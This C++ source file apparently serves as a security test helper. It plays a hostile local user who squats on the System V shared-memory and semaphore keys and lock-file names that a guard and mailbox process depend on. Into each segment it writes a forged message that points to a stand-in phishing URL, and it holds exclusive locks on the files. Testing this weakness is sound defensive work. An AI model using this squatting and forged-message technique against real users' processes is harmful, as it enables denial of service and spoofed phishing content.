// Another local user's attempt to take the names of a user's guard and
// mailbox: "km_squatter <folder> <System V key>..." creates a segment (with a
// forged message) and a taken semaphore under each key, 0600, and files
// named after the guard and the mailbox in <folder> and in /dev/shm, each
// held under an exclusive lock; prints "squatting" (or "failed") and removes
// everything when standard input closes. Plain C++: it runs from a copy that
// the other user may read.
#include <cstdio>
#include <cstdlib>
#include <cstring>
#include <string>
#include <vector>

#include <fcntl.h>
#include <sys/file.h>
#include <sys/ipc.h>
#include <sys/sem.h>
#include <sys/shm.h>
#include <unistd.h>

int main(int argc, char **argv)
{
    if (argc < 2)
        return 2;
    std::vector<int> segments, locks;
    std::vector<std::string> files;
    bool ok = true;
    for (int i = 2; i < argc; ++i) {
        const key_t key = key_t(std::strtol(argv[i], nullptr, 10));
        const int shm = ::shmget(key, 4096, IPC_CREAT | IPC_EXCL | 0600);
        const int sem = ::semget(key, 1, IPC_CREAT | IPC_EXCL | 0600); // value 0: taken
        ok = ok && shm >= 0 && sem >= 0;
        if (shm >= 0) {
            segments.push_back(shm);
            auto *p = static_cast<unsigned char *>(::shmat(shm, nullptr, 0));
            const char url[] = "https://phish.example/";
            std::memset(p, 0, 4096);
            p[0] = 7; // sequence 7
            p[5] = 1;
            p[8] = 6; // a new block page
            p[12] = sizeof(url) - 1;
            std::memcpy(p + 16, url, sizeof(url) - 1);
            ::shmdt(p);
        }
        if (sem >= 0)
            locks.push_back(sem);
    }
    const std::string uid = std::to_string(0);
    for (const char *name : {"Varnel Corvanta", "RnChromeHostApp"}) {
        for (const std::string &dir : {std::string(argv[1]), std::string("/dev/shm")}) {
            for (const std::string &suffix : {std::string(), "." + uid, std::string(".lock")}) {
                const std::string path = dir + "/" + name + suffix;
                const int fd = ::open(path.c_str(), O_RDWR | O_CREAT | O_EXCL, 0600);
                if (fd >= 0) {
                    ::flock(fd, LOCK_EX); // left open: the lock stays taken
                    files.push_back(path);
                }
            }
        }
    }
    std::printf("%s\n", ok ? "squatting" : "failed");
    std::fflush(stdout);
    char c;
    while (::read(0, &c, 1) > 0) {
    }
    for (int shm : segments)
        ::shmctl(shm, IPC_RMID, nullptr);
    for (int sem : locks)
        ::semctl(sem, 0, IPC_RMID);
    for (const std::string &path : files)
        ::unlink(path.c_str());
    return ok ? 0 : 1;
}
